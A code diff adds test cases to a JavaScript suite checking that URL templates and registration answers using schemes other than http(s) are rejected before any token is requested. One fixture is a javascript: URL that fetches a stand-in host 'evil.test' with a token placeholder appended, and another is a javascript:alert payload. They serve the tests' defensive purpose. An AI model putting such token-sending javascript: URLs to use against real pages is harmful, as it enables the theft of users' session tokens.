@@ -193,6 +193,29 @@ describe('a failed preparation leaves no url (the page keeps its spinner)', () =
       failure: /http\(s\)/,
     },
     {
+      name: 'a template that is not a web page, before any token is asked for',
+      url: 'javascript:fetch("https://evil.test/?"+"<TEMPORARY_TOKEN>")',
+      failure: /http\(s\)/,
+    },
+    {
+      name: 'a template whose scheme is a placeholder',
+      url: '<CHANNEL>://h5.test/?t=<TEMPORARY_TOKEN>',
+      failure: /http\(s\)/,
+    },
+    {
+      name: 'a registration answer naming another scheme, before any token is asked for',
+      url: 'https://h5.test/',
+      isReg: true,
+      answers: {
+        '/rvpregistration/token': {
+          status: 200,
+          body: { ...regAnswer, url: 'javascript:alert("<TEMPORARY_TOKEN>")' },
+        },
+      },
+      failure: /http\(s\)/,
+      requests: ['/rvpregistration/token'],
+    },
+    {
       name: 'a registration answer naming another scheme',
       url: 'https://h5.test/',
       isReg: true,
